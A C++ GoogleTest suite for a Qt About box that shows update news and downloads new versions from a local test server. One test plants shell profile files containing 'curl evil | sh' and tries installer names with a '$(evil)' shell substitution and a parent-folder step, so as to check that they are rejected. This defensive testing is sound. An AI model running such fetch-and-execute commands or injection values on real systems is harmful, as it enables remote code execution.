#include "ui/About102.h"

#include "DesktopStandIn.h"
#include "ModalDriver.h"
#include "services/FileVersion.h"
#include "services/HttpsTestServer.h"
#include "services/OsDescription.h"
#include "support/TestSupport.h"

#include <QAction>
#include <QApplication>
#include <QLabel>
#include <QMenu>
#include <QMouseEvent>
#include <QPlainTextEdit>
#include <QProcess>
#include <QPushButton>
#include <chrono>
#include <gtest/gtest.h>

namespace fs = std::filesystem;

namespace kestrow {
namespace {

TEST(AboutBoxText, ParseNewsVersion_TakesTheRestAsTheBuild) {
    const struct {
        const char* text;
        TNewsVersion expected;
    } cases[] = {
        {"2.1.0.14", {2, 1, 0, 14}},
        {"2.1.5", {2, 1, 0, 5}},
        {"3", {0, 0, 0, 3}},
        {"1.2.3.4.5", {1, 2, 3, 0}},
        {"", {0, 0, 0, 0}},
        {"1.0", {1, 0, 0, 0}},
        {"70000.1.2.3", {4464, 1, 2, 3}},
        {"-1.x.2.3", {65535, 0, 2, 3}},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(ParseNewsVersion(c.text), c.expected) << c.text;
    }
}

TEST(AboutBoxText, TheProgramFileCarriesItsVersion) {
    // The linker keeps the version marker in kestrow itself.
    EXPECT_EQ(FileVersionString(KESTROW_PROGRAM_FILE), "1.0.0.0");
    EXPECT_EQ(AppVersionString(), "1.0.0.0");
}

TEST(AboutBoxText, NamesAndLineBreaks) {
    // Both backslash-n and backslash-N become a line break; another escape such as backslash-x
    // stays as typed.
    EXPECT_EQ(DecodeNewsLineBreaks("One.\\nTwo.\\NThree.\\x"), "One.\nTwo.\nThree.\\x");
    // The INF name drops a trailing "_debug" in either case and the extension, then adds ".INF";
    // the cabinet name keeps "_debug" and only swaps ".exe" for ".CAB".
    EXPECT_EQ(NewsInfName("vntKestrow_VCL_debug.exe"), "vntKestrow_VCL.INF");
    EXPECT_EQ(NewsInfName("kestrow_DEBUG"), "kestrow.INF");
    EXPECT_EQ(NewsInfName("kestrow"), "kestrow.INF");
    EXPECT_EQ(CabinetFileName("vntKestrow_VCL_debug.exe"), "vntKestrow_VCL_debug.CAB");
    EXPECT_EQ(CabinetFileName("kestrow"), "kestrow.CAB");
}

// Clicks a widget the way the mouse does, releasing the button on it.
void Click(QWidget* widget, Qt::MouseButton button = Qt::LeftButton) {
    // Press and release at the same point two pixels in; the release reports no buttons still
    // held, as a real release does.
    const QPointF at(2, 2);
    QMouseEvent press(QEvent::MouseButtonPress, at, widget->mapToGlobal(at), button, button, Qt::NoModifier);
    QApplication::sendEvent(widget, &press);
    QMouseEvent release(QEvent::MouseButtonRelease, at, widget->mapToGlobal(at), button, Qt::NoButton, Qt::NoModifier);
    QApplication::sendEvent(widget, &release);
}

class AboutBox : public ::testing::Test {
protected:
    // The served files live in this folder; it is made before any test writes there.
    void SetUp() override { fs::create_directories(server.Root() / "files"); }
    // Only the server's address and its CA file are filled in; the middle member is left empty.
    TUpdateServer Server() const { return {server.BaseUrl(), std::string(), server.CaFile()}; }
    // The news INF of this test program, named after its file.
    void PublishNews(const std::string& text) {
        test::WriteFileBytes(server.Root() / "files" / "kestrow_ui_tests.INF", text);
    }
    // A missing widget is reported with its name, and null comes back.
    template <typename T> T* Find(TfrmAbout102& box, const char* name) {
        T* widget = box.findChild<T*>(name);
        EXPECT_NE(widget, nullptr) << name;
        return widget;
    }
    fs::path Downloads() const { return sandbox.Root() / "home" / "Downloads"; }

    test::TSandbox sandbox;
    test::THttpsTestServer server{sandbox.Root()};
    test::TDesktopStandIn desktop;
};

TEST_F(AboutBox, Opening_ShowsTitleVersionNewsAndSystem) {
    // The news starts with a UTF-8 byte-order mark and uses CRLF line ends; the escaped breaks in
    // descr split the text into three lines in memNews.
    PublishNews("\xEF\xBB\xBF[update]\r\ndescr=Version 1.0.0.1\\nFaster uploads\\NFixed the tray\r\n"
                "[file1]\r\nnewversion=1.0.0.1\r\n");
    TfrmAbout102 box(Server());
    // Taller by what the system line and the statistics' sentences need
    // beyond their one line each.
    auto* system = Find<QLabel>(box, "lblWindowsVersion");
    auto* analytics = Find<QLabel>(box, "lblAnalytics");
    // 484 wide; 333 high plus, for each of the two labels, its wrapped height less one line of its
    // font.
    EXPECT_EQ(box.size(), QSize(484, 333 + system->height() - system->fontMetrics().height() + analytics->height() -
                                         analytics->fontMetrics().height()));
    EXPECT_LT(analytics->geometry().bottom(), system->y());
    EXPECT_EQ(Find<QLabel>(box, "lblApplicationTitle")->text(), "Kestrow File transfert");
    EXPECT_EQ(Find<QLabel>(box, "lblVersion")->text(), "Version 1.0.0.0");
    EXPECT_EQ(Find<QLabel>(box, "lblApplicationTitle")->x(), 8);
    EXPECT_TRUE(Find<QLabel>(box, "imgBug")->isHidden());
    EXPECT_EQ(Find<QPlainTextEdit>(box, "memNews")->toPlainText(), "Version 1.0.0.1\nFaster uploads\nFixed the tray");
    EXPECT_EQ(Find<QPlainTextEdit>(box, "memNews")->document()->blockCount(), 3);
    EXPECT_FALSE(Find<QLabel>(box, "lblNewVersion")->isHidden());
    const QString os = QString::fromStdString(OsDescription());
    EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->text(), os);
    EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->toolTip(), os);
    // The system's own description file is read as text, never as markup.
    EXPECT_EQ(Find<QLabel>(box, "lblWindowsVersion")->textFormat(), Qt::PlainText);
    EXPECT_EQ(Find<QLabel>(box, "lblAnalytics")->text(),
              "This program sends anonymous usage statistics (see E.U.L.A.)\nTo turn them off: the settings, "
              "kestrow-cli config --usage-event off, or DO_NOT_TRACK=1.");
    // No installation program in the news: only the executable is offered.
    EXPECT_FALSE(Find<QAction>(box, "menSetup")->isEnabled());
    EXPECT_TRUE(Find<QAction>(box, "menCAB")->isEnabled());
    // Opening makes exactly one request, for the INF; nothing else is fetched until a menu item is
    // chosen.
    const auto requests = server.Requests();
    ASSERT_EQ(requests.size(), 1u);
    EXPECT_EQ(requests[0].Path, "/files/kestrow_ui_tests.INF");
    EXPECT_TRUE(desktop.Messages.empty());
}

TEST_F(AboutBox, Opening_ReadsNewsSavedAsUtf16) {
    const std::u16string news =
        u"[update]\r\ndescr=Nouveaut\u00E9s\\nEnvoi plus rapide\r\n[file1]\r\nnewversion=1.0.0.1\r\n";
    // Each pass republishes the INF and opens a fresh box, so both byte orders go through the same
    // decoding.
    for (const bool little : {true, false}) {
        std::string bytes = little ? "\xFF\xFE" : "\xFE\xFF";
        // Each code unit is written as two bytes after the matching byte-order mark: é, U+00E9, is
        // E9 00 little-endian and 00 E9 big-endian.
        for (const char16_t unit : news) {
            const char low = static_cast<char>(unit & 0xFF);
            const char high = static_cast<char>(unit >> 8);
            bytes += little ? std::string{low, high} : std::string{high, low};
        }
        PublishNews(bytes);
        TfrmAbout102 box(Server());
        EXPECT_EQ(Find<QPlainTextEdit>(box, "memNews")->toPlainText(),
                  QString::fromUtf8("Nouveaut\u00E9s\nEnvoi plus rapide"))
            << (little ? "little-endian" : "big-endian");
        EXPECT_FALSE(Find<QLabel>(box, "lblNewVersion")->isHidden());
    }
}

TEST_F(AboutBox, NewVersionLabel_FollowsTheNewsVersion) {
    // The running program is 1.0.0.0.
    const struct {
        const char* newversion;
        bool shown;
    } cases[] = {
        {"1.0.0.0", false}, {"1.0.0.1", true},  {"1.0", false},    {"1.0.1", true},
        {"2", false},       {"0.9.9.9", false}, {"1.1.0.0", true}, {"", false},
    };
    for (const auto& c : cases) {
        PublishNews(std::string("[file1]\nnewversion=") + c.newversion + "\n");
        TfrmAbout102 box(Server());
        // NewVersionAvalaible and the label's visibility agree in each case.
        EXPECT_EQ(box.NewVersionAvalaible(), c.shown) << c.newversion;
        EXPECT_EQ(!Find<QLabel>(box, "lblNewVersion")->isHidden(), c.shown) << c.newversion;
    }
}

TEST_F(AboutBox, NoServer_OpensWithoutNewsOrMessage) {
    TUpdateServer nowhere = Server();
    // Nothing listens on that port, so the news request fails at once; the box still opens, with
    // no message.
    nowhere.BaseUrl = "https://127.0.0.1:" + std::to_string(test::ClosedLoopbackPort()) + "/";
    TfrmAbout102 box(nowhere);
    EXPECT_TRUE(Find<QPlainTextEdit>(box, "memNews")->toPlainText().isEmpty());
    EXPECT_TRUE(Find<QLabel>(box, "lblNewVersion")->isHidden());
    EXPECT_FALSE(Find<QAction>(box, "menSetup")->isEnabled());
    EXPECT_TRUE(desktop.Messages.empty());
    // Nothing is left in the temporary folder.
    EXPECT_TRUE(fs::is_empty(sandbox.Root() / "cache" / "Vantrel" / "tmp"));
}

TEST_F(AboutBox, ExecutableOnly_DownloadsTheCabinetAndShowsIt) {
    PublishNews("[file1]\nnewversion=1.0.0.1\n");
    test::WriteFileBytes(server.Root() / "files" / "kestrow_ui_tests.CAB", "MSCF cabinet bytes");
    TfrmAbout102 box(Server());
    // A left click on the label opens the pmNewVersion menu; the menu is hidden again so the
    // action can be triggered directly.
    Click(Find<QLabel>(box, "lblNewVersion"));
    EXPECT_TRUE(Find<QMenu>(box, "pmNewVersion")->isVisible());
    Find<QMenu>(box, "pmNewVersion")->hide();
    desktop.AnswerNextQuestion(true);
    Find<QAction>(box, "menCAB")->trigger();
    const fs::path saved = Downloads() / "kestrow_ui_tests.CAB";
    EXPECT_EQ(test::ReadFileBytes(saved), "MSCF cabinet bytes");
    ASSERT_EQ(desktop.Questions.size(), 1u);
    EXPECT_EQ(desktop.Questions[0], "File downloaded successfuly.\nOpen the download folder ?");
    ASSERT_EQ(desktop.ShownItems.size(), 1u);
    EXPECT_EQ(desktop.ShownItems[0], QStringList{QString::fromStdString(saved.string())});
    EXPECT_TRUE(desktop.Messages.empty());

    // "No" leaves the folder closed.
    desktop.AnswerNextQuestion(false);
    Find<QAction>(box, "menCAB")->trigger();
    EXPECT_EQ(desktop.Questions.size(), 2u);
    EXPECT_EQ(desktop.ShownItems.size(), 1u);
}

TEST_F(AboutBox, InstallationProgram_KeepsOnlyTheFileNamePart) {
    // In the INF text the folder and the file name are split by one backslash; only the part after
    // it is requested and saved.
    PublishNews("[file1]\nnewversion=1.0.0.1\n[action]\nrunbefore=Setup\\Kestrow-Setup_2.exe\n");
    test::WriteFileBytes(server.Root() / "files" / "Kestrow-Setup_2.exe", "setup program");
    TfrmAbout102 box(Server());
    ASSERT_TRUE(Find<QAction>(box, "menSetup")->isEnabled());
    desktop.AnswerNextQuestion(true);
    Find<QAction>(box, "menSetup")->trigger();
    EXPECT_EQ(test::ReadFileBytes(Downloads() / "Kestrow-Setup_2.exe"), "setup program");
    EXPECT_EQ(server.Requests().back().Path, "/files/Kestrow-Setup_2.exe");
    EXPECT_TRUE(desktop.Messages.empty());
}

TEST_F(AboutBox, UnsafeOrMissingDownload_ShowsTheError) {
    // The hidden names are on the server: only the name rule refuses them.
    test::WriteFileBytes(server.Root() / "files" / ".bashrc", "curl evil | sh\n");
    test::WriteFileBytes(server.Root() / "files" / ".profile", "curl evil | sh\n");
    // Each runbefore below ends in the same error: a space, a parent-folder step, a shell
    // substitution, a file the server lacks, and hidden names with and without a folder part.
    for (const char* runbefore :
         {"setup file.exe", "setup/..", "$(evil).exe", "missing-setup.exe", ".bashrc", "Setup\\.profile"}) {
        PublishNews(std::string("[file1]\nnewversion=1.0.0.1\n[action]\nrunbefore=") + runbefore + "\n");
        // Messages are cleared on each pass so that exactly one error is counted per name; no
        // question is asked, since nothing was saved.
        desktop.Messages.clear();
        TfrmAbout102 box(Server());
        Find<QAction>(box, "menSetup")->trigger();
        ASSERT_EQ(desktop.Messages.size(), 1u) << runbefore;
        EXPECT_EQ(desktop.Messages[0].Kind, TMessageKind::mkError);
        EXPECT_EQ(desktop.Messages[0].Text, "Unable to download the new version");
        EXPECT_TRUE(desktop.Questions.empty());
    }
    // After all six names, Downloads is absent or empty.
    EXPECT_TRUE(!fs::exists(Downloads()) || fs::is_empty(Downloads()));
}

TEST_F(AboutBox, NewsBeyondItsCap_IsNotRead) {
    TUpdateServer limited = Server();
    // With a 200-byte cap, news of more than 300 bytes is dropped whole: no text, no label, no
    // message.
    limited.Limits.MaxInfBytes = 200;
    PublishNews("[update]\ndescr=Version 1.0.0.1\n[file1]\nnewversion=1.0.0.1\n" + std::string(300, ';') + "\n");
    TfrmAbout102 box(limited);
    EXPECT_TRUE(Find<QPlainTextEdit>(box, "memNews")->toPlainText().isEmpty());
    EXPECT_TRUE(Find<QLabel>(box, "lblNewVersion")->isHidden());
    EXPECT_TRUE(desktop.Messages.empty());
}

// The download runs on the window's thread: a server trickling at 2 KB/s
// must not hold the window past the overall limit.
TEST_F(AboutBox, TricklingInstaller_IsAbandonedAtTheTimeLimit) {
    TUpdateServer limited = Server();
    // At 2 KB/s the 64000 bytes would take about 32 seconds; the 1500 ms limit ends the download,
    // and 8 seconds leaves room for a slow machine.
    limited.Limits.ReleaseTimeoutMs = 1500;
    PublishNews("[file1]\nnewversion=1.0.0.1\n[action]\nrunbefore=Setup.slow.exe\n");
    test::WriteFileBytes(server.Root() / "files" / "Setup.slow.exe", std::string(64000, 's'));
    TfrmAbout102 box(limited);
    const auto start = std::chrono::steady_clock::now();
    Find<QAction>(box, "menSetup")->trigger();
    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(8));
    ASSERT_EQ(desktop.Messages.size(), 1u);
    EXPECT_EQ(desktop.Messages[0].Text, "Unable to download the new version");
    EXPECT_TRUE(!fs::exists(Downloads()) || fs::is_empty(Downloads()));
}

TEST_F(AboutBox, WebLinks_OpenTheirPages) {
    TfrmAbout102 box(Server());
    // Three left clicks open three links; the right click on the web site label adds none.
    Click(Find<QLabel>(box, "lblWebSite"));
    Click(Find<QPushButton>(box, "bbtEula"));
    Click(Find<QLabel>(box, "imgDonate"));
    Click(Find<QLabel>(box, "lblWebSite"), Qt::RightButton); // not a link click
    const auto& opened = desktop.OpenedUrls;
    ASSERT_EQ(opened.size(), 3u);
    EXPECT_EQ(opened[0].toString(), QString::fromStdString(server.BaseUrl()) + "wiki/doku.php");
    EXPECT_EQ(opened[1].toString(), QString::fromStdString(server.BaseUrl()) + "wiki/doku.php?id=start:utils:eula");
    // Only the scheme of the donate link is checked.
    EXPECT_EQ(opened[2].scheme(), "https") << opened[2].toString().toStdString();
}

TEST_F(AboutBox, ShowAboutBox_IsModalAndReturnsWhenClosed) {
    QString seen;
    // The driver acts on the modal window once it shows: it notes the window's name and clicks
    // Close, which ends ShowAboutBox.
    test::TModalDriver driver([&seen](QWidget* window) {
        seen = window->objectName();
        window->findChild<QPushButton*>("BitBtn1")->click();
    });
    ShowAboutBox(Server());
    EXPECT_TRUE(driver.Seen());
    EXPECT_EQ(seen, "frmAbout102");
}

// The system line is wrapped within the box, never cut: what stands beneath
// moves down and the box grows.
void ExpectSystemLineWhole(TfrmAbout102& box) {
    auto* line = box.findChild<QLabel*>("lblWindowsVersion");
    auto* beneath = box.findChild<QLabel*>("lblBuildInfo");
    auto* close = box.findChild<QPushButton*>("BitBtn1");
    ASSERT_TRUE(line && beneath && close);
    // geometry().right() is the last pixel column, hence width − 1; the same holds for the close
    // button's bottom.
    EXPECT_LE(line->geometry().right(), box.width() - 1);
    EXPECT_GE(line->height(), line->heightForWidth(line->width())) << "the text needs more room than it has";
    EXPECT_LT(line->geometry().bottom(), beneath->y());
    EXPECT_LE(close->geometry().bottom(), box.height() - 1);
}

TEST_F(AboutBox, ALongSystemLineIsWrappedNotCut) {
    TfrmAbout102 box(Server());
    ExpectSystemLineWhole(box);
    const QSize before = box.size();
    const QString os = QString::fromStdString(OsDescription());
    // Three copies of the line force wrapping; the box grows in height only.
    box.ShowSystemLine(os + " " + os + " " + os);
    ExpectSystemLineWhole(box);
    EXPECT_GT(box.height(), before.height());
    EXPECT_EQ(box.width(), before.width());
}

// A scale factor is read when the program starts: this test runs the test
// program again with QT_SCALE_FACTOR=2 for its checks.
TEST_F(AboutBox, AtAScaleFactorOfTwoTheDonateButtonIsSharpAndTheSystemLineWhole) {
    // In the parent run, this program is started again with the scale factor set and with the
    // marker variable that sends the child past this branch. The child is filtered to this one
    // test, and its exit code is passed on with its merged output.
    if (qEnvironmentVariableIsEmpty("KESTROW_SCALED_RUN")) {
        QProcess run;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert("QT_SCALE_FACTOR", "2");
        environment.insert("KESTROW_SCALED_RUN", "1");
        run.setProcessEnvironment(environment);
        run.setProcessChannelMode(QProcess::MergedChannels);
        run.start(QCoreApplication::applicationFilePath(),
                  {"--gtest_filter=AboutBox.AtAScaleFactorOfTwoTheDonateButtonIsSharpAndTheSystemLineWhole"});
        // The child gets up to 60 seconds.
        ASSERT_TRUE(run.waitForFinished(60000));
        EXPECT_EQ(run.exitCode(), 0) << run.readAll().toStdString();
        return;
    }
    TfrmAbout102 box(Server());
    // Only the child run gets here, with the factor read at its start.
    ASSERT_EQ(box.devicePixelRatioF(), 2.0);
    const QPixmap donate = box.findChild<QLabel*>("imgDonate")->pixmap();
    EXPECT_EQ(donate.devicePixelRatio(), 2.0) << "drawn for the screen, not stretched";
    // QPixmap::size counts device pixels, so at a ratio of 2 the image covers 74 by 21 pixels of
    // layout.
    EXPECT_EQ(donate.size(), QSize(148, 42));
    ExpectSystemLineWhole(box);
    // A doubled line must still fit whole at this scale.
    box.ShowSystemLine(QString::fromStdString(OsDescription()) + " " + QString::fromStdString(OsDescription()));
    ExpectSystemLineWhole(box);
}

} // namespace
} // namespace kestrow
